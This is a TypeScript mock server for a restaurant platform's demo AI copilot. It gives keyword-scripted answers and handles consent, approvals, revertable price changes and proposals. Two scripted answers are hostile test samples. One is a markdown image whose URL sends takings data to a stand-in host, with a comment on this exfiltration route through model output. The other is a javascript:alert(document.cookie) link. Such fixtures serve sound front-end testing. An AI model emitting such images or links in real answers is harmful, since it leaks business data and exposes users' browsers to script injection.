// The demo platform's copilot: the AI consent record, a scripted answer stream and its
// plain fallback, tool approvals with revertable changes, proposals and answer reports.
// No outside service: every answer is picked by words of the question.
import { randomBytes } from "node:crypto";
import type { ServerResponse } from "node:http";
import { menuDemo } from "./menu";
import type { ProposalStore } from "./proposals";
import type { DemoState } from "./seed";

export interface DemoConsent {
  consented: boolean;
  provider: string;
  provider_name: string | null;
  data_categories: string[];
  image_generation_disclosure: string;
  privacy_url: string;
  consented_at: string | null;
}

/** How the stream answers: as scripted, 204 with no body, broken after its first tokens, or closed with no event. */
export type CopilotStreamMode = "normal" | "no-body" | "break" | "silent";

export interface CopilotDemo {
  readonly consent: DemoConsent;
  /** Sets the consent given (with `consented_at` now) or not given. */
  setConsent(given: boolean): void;
  streamMode: CopilotStreamMode;
  /** The revert of a copilot change answers 500 while set. */
  revertFails: boolean;
  /** Pause between two tokens, in ms. */
  tokenDelayMs: number;
  /** Every report received, oldest first. */
  readonly reports: unknown[];
  /** Every question and decision received (stream and plain), oldest first. */
  readonly asked: Record<string, unknown>[];
}

/** A streamed answer: the route writes it itself. */
export type StreamedAnswer = (res: ServerResponse) => Promise<void>;

interface Ctx {
  body: unknown;
  now: number;
}

export interface CopilotRoute<A> {
  method: string;
  pattern: RegExp;
  handle(ctx: Ctx, match: RegExpMatchArray): Record<string, unknown> | A | StreamedAnswer;
}

type Answer<A> = (status: number, body: Record<string, unknown>) => A;

const demos = new WeakMap<object, CopilotDemo>();

/** The copilot demo of a demo platform, found by the platform's state. */
export function copilotDemo(state: object): CopilotDemo {
  const demo = demos.get(state);
  if (!demo) throw new Error("This demo platform has no copilot.");
  return demo;
}

interface Script {
  /** Said first, as its own message. */
  preamble: string;
  answer: string;
  citations?: { tool: string; available: boolean }[];
  unavailable_tools?: string[];
  pending_approvals?: { id: string; tool: string; reason: string | null }[];
  changes?: { id: string; summary: string; revertable: boolean; action: string }[];
  proposals?: Record<string, unknown>[];
  /** Ends with an error event in place of the answer. */
  error?: string;
}

const SALES_ANSWER = [
  "Last Friday took **£2,480** — up 12% on the Friday before; most of the rise came after 18:00.",
  "",
  "| Day | Orders | Takings |",
  "|---|---|---|",
  "| Fri 13 | 131 | £2,480 |",
  "| Fri 6 | 118 | £2,214 |",
  "",
  "Margherita and Pepperoni led both nights; delivery made up 41% of orders.",
].join("\n");

const isRecord = (value: unknown): value is Record<string, unknown> =>
  typeof value === "object" && value !== null && !Array.isArray(value);

/** Short pieces of a text, as a model streams them. */
function tokens(text: string): string[] {
  return text.match(/[^\s]*\s*/g)?.filter((piece) => piece !== "") ?? [];
}

/** The one sentence of a draft prompt: the quoted text after "from this:". */
export function draftFromPrompt(question: string): { name: string; price: string | null; description: string } {
  const sentence = /from this: "([^"]*)"/.exec(question)?.[1]?.trim() ?? question.trim();
  const amount = /(\d+(?:[.,]\d{1,2})?)/.exec(sentence)?.[1];
  const price = amount ? Number(amount.replace(",", ".")).toFixed(2) : null;
  const name = (sentence.split(/\s+(?:for|at)\s+|[,(£€$]|\d/)[0] ?? "").trim();
  return { name: name || "New dish", price, description: sentence };
}

export function copilotRoutes<A>(state: object, answer: Answer<A>, proposals: ProposalStore, now: () => number): CopilotRoute<A>[] {
  const consent: DemoConsent = {
    consented: false,
    provider: "deepseek",
    provider_name: null,
    data_categories: [
      "Your question",
      "Sales and order totals of this branch",
      "Menu items, prices and stock counts",
      "Guest reviews, without names",
    ],
    image_generation_disclosure: "Pictures for products are made by an image model from the dish's name and description only.",
    privacy_url: "https://plovermint.example/privacy",
    consented_at: null,
  };
  const demo: CopilotDemo = {
    consent,
    setConsent(given) {
      consent.consented = given;
      consent.consented_at = given ? new Date(now()).toISOString() : null;
    },
    streamMode: "normal",
    revertFails: false,
    tokenDelayMs: 15,
    reports: [],
    asked: [],
  };
  demos.set(state, demo);

  // Pending tool actions by conversation; the copilot's applied changes by id.
  const pendingBy = new Map<string, NonNullable<Script["pending_approvals"]>>();
  const changes = new Map<string, { reverted: boolean; revertable: boolean }>();
  let changeCount = 0;
  let actionCount = 0;

  const refusal = () => answer(403, { code: "ai_consent_required", message: "Agree to send this branch's data to the AI provider first." });

  function scriptFor(body: Record<string, unknown>, conversation: string): Script {
    if (isRecord(body.decisions)) {
      const pending = pendingBy.get(conversation) ?? [];
      pendingBy.delete(conversation);
      const approved = pending.filter((action) => (body.decisions as Record<string, unknown>)[action.id] === "approve");
      if (approved.length === 0) return { preamble: "Understood.", answer: "Fine — I left the menu as it is." };
      const made = approved.map(() => {
        const id = `cchg_${++changeCount}`;
        changes.set(id, { reverted: false, revertable: true });
        return { id, summary: "Margherita now costs £9.50 (was £8.95).", revertable: true, action: "update_item_price" };
      });
      return { preamble: "Applying that now.", answer: "Done — the Margherita now costs **£9.50** on every channel.", changes: made };
    }
    const asked = typeof body.question === "string" ? body.question : "";
    const question = asked.toLowerCase();
    // The menu's one-sentence assist; checked first, as the dish's words may be anything.
    if (question.startsWith("add one new dish")) {
      const draft = draftFromPrompt(asked);
      const { arguments: _args, ...proposal } = proposals.add({
        action: "create_product_draft",
        summary: `Add the draft dish “${draft.name}”${draft.price ? ` at £${draft.price}` : ""}, turned off until you check it.`,
        current_state: null,
        after: { name: draft.name, base_price: draft.price, description: draft.description },
        notes: ["It stays off the menu until you turn it on."],
        reversible: false,
        arguments: { name: draft.name, base_price: draft.price ?? "0.00", description: draft.description },
      });
      return { preamble: "Drafting that dish.", answer: "I drafted the dish for you to check.", proposals: [proposal] };
    }
    // Questions from the menu's "ask AI" panel.
    if (question.startsWith("about the menu:")) return menuScript(question);
    if (/\berror\b/.test(question)) {
      return { preamble: "Looking into it…", answer: "", error: "The sales tool did not answer. Try again in a moment." };
    }
    if (/\bapprove\b/.test(question)) {
      const pending = [{ id: `act_${++actionCount}`, tool: "update_item_price", reason: "Raise the Margherita from £8.95 to £9.50" }];
      pendingBy.set(conversation, pending);
      return {
        preamble: "Checking the price against last month's margin.",
        answer: "The Margherita sells well above its cost; I can raise it to **£9.50**. Shall I?",
        citations: [{ tool: "menu", available: true }],
        pending_approvals: pending,
      };
    }
    if (/\bpropose\b/.test(question)) {
      const { arguments: _args, ...proposal } = proposals.add({
        action: "set_lead_time",
        summary: "Set the lead time to 25 minutes.",
        current_state: "The lead time is 20 minutes.",
        arguments: { minutes: 25 },
      });
      return {
        preamble: "Prep times ran long tonight.",
        answer: "Tickets are taking 24 minutes on average, so I prepared a longer lead time for you to confirm.",
        citations: [{ tool: "prep_times", available: true }],
        proposals: [proposal],
      };
    }
    if (/\bpicture\b/.test(question)) {
      // Text a model was fed can carry an image whose address sends data out.
      return {
        preamble: "Here is the chart.",
        answer: "Takings rose on Friday. ![the takings chart](http://pictures.invalid/chart.png?takings=4210)",
      };
    }
    if (/\blink\b/.test(question)) {
      return {
        preamble: "Here is where to read more.",
        answer: "See [the allergen guide](https://plovermint.example/allergens) or [this shortcut](javascript:alert(document.cookie)).",
      };
    }
    return {
      preamble: "Reading this week's sales.",
      answer: SALES_ANSWER,
      citations: [
        { tool: "sales", available: true },
        { tool: "stock_counts", available: false },
      ],
      unavailable_tools: ["reviews"],
    };
  }

  function menuScript(question: string): Script {
    const menu = menuDemo(state as DemoState)?.menu;
    const pizzaCategory = menu?.categories.find((c) => c.name.toLowerCase() === "pizza");
    const pizzas = menu?.products.filter((p) => p.category_id === pizzaCategory?.id) ?? [];
    if (/\braise\b/.test(question) && /\bpizzas?\b/.test(question) && pizzas.length > 0) {
      const lines = pizzas.map((p) => `- ${p.name}: £${(Number(p.base_price) + 0.5).toFixed(2)} (was £${Number(p.base_price).toFixed(2)})`);
      return {
        preamble: "Reading the menu's pizza prices.",
        answer: [`Raising every pizza by 50p would make:`, "", ...lines, "", "Say go ahead and I'll prepare the change for you to confirm."].join("\n"),
        citations: [{ tool: "menu", available: true }],
      };
    }
    return {
      preamble: "Reading the menu.",
      answer: "I can do that. Tell me which dishes you mean, and I'll prepare the change for you to confirm.",
      citations: [{ tool: "menu", available: true }],
    };
  }

  function finished(script: Script, conversation: string): Record<string, unknown> {
    return {
      answer: script.answer,
      citations: script.citations ?? [],
      unavailable_tools: script.unavailable_tools ?? [],
      pending_approvals: script.pending_approvals ?? [],
      changes: script.changes ?? [],
      proposals: script.proposals ?? [],
      conversation_id: conversation,
    };
  }

  function start(ctx: Ctx): { script: Script; conversation: string } | A {
    if (!consent.consented) return refusal();
    const body = isRecord(ctx.body) ? ctx.body : {};
    demo.asked.push(body);
    const given = typeof body.conversation_id === "string" && body.conversation_id !== "" ? body.conversation_id : null;
    const conversation = given ?? `conv_${randomBytes(6).toString("hex")}`;
    return { script: scriptFor(body, conversation), conversation };
  }

  const stream = (script: Script, conversation: string): StreamedAnswer => async (res) => {
    const mode = demo.streamMode;
    if (mode === "no-body") {
      res.writeHead(204, { "Cache-Control": "no-store" }).end();
      return;
    }
    res.writeHead(200, { "Content-Type": "text/event-stream; charset=utf-8", "Cache-Control": "no-store", Connection: "keep-alive" });
    if (mode === "silent") {
      res.end();
      return;
    }
    const send = (event: unknown) => res.write(`data: ${JSON.stringify(event)}\n\n`);
    const pause = () => new Promise((resolve) => setTimeout(resolve, demo.tokenDelayMs));
    const pieces = [
      ...tokens(script.preamble).map((delta) => ({ delta, message_id: "msg_1" })),
      ...(script.error ? [] : tokens(script.answer).map((delta) => ({ delta, message_id: "msg_2" }))),
    ];
    for (const [index, piece] of pieces.entries()) {
      if (res.destroyed) return;
      send({ type: "token", ...piece });
      await pause();
      if (mode === "break" && index === 2) {
        res.destroy();
        return;
      }
    }
    if (script.error) send({ type: "error", message: script.error });
    else send({ type: "done", ...finished(script, conversation) });
    res.write("data: [DONE]\n\n");
    res.end();
  };

  return [
    {
      method: "GET",
      pattern: /^api\/insights\/copilot\/consent$/,
      handle: () => ({ ...consent }),
    },
    {
      method: "POST",
      pattern: /^api\/insights\/copilot\/consent$/,
      handle: () => {
        demo.setConsent(true);
        return { ...consent };
      },
    },
    {
      method: "DELETE",
      pattern: /^api\/insights\/copilot\/consent$/,
      handle: () => {
        demo.setConsent(false);
        return { ...consent };
      },
    },
    {
      method: "POST",
      pattern: /^api\/insights\/copilot\/stream$/,
      handle: (ctx) => {
        const started = start(ctx);
        if (!(isRecord(started) && "script" in started)) return started as A;
        const { script, conversation } = started as { script: Script; conversation: string };
        return stream(script, conversation);
      },
    },
    {
      method: "POST",
      pattern: /^api\/insights\/copilot$/,
      handle: (ctx) => {
        const started = start(ctx);
        if (!(isRecord(started) && "script" in started)) return started as A;
        const { script, conversation } = started as { script: Script; conversation: string };
        if (script.error) return answer(502, { code: "copilot_failed", message: script.error });
        return finished(script, conversation);
      },
    },
    {
      method: "POST",
      pattern: /^api\/insights\/copilot\/report$/,
      handle: (ctx) => {
        demo.reports.push(ctx.body);
        return { reported: true };
      },
    },
    {
      // Only the copilot's own changes; the proposal store answers for the rest.
      method: "POST",
      pattern: /^api\/catalog\/ai\/changes\/(cchg_\d+)\/revert$/,
      handle: (_ctx, match) => {
        const change = changes.get(match[1] ?? "");
        if (!change) return answer(404, { code: "change_not_found", message: "That change is not known here." });
        if (demo.revertFails) return answer(500, { code: "revert_failed", message: "The price could not be put back just now." });
        if (change.reverted) return answer(409, { code: "change_not_revertable", message: "That change can no longer be put back." });
        change.reverted = true;
        return { reverted: true };
      },
    },
  ];
}
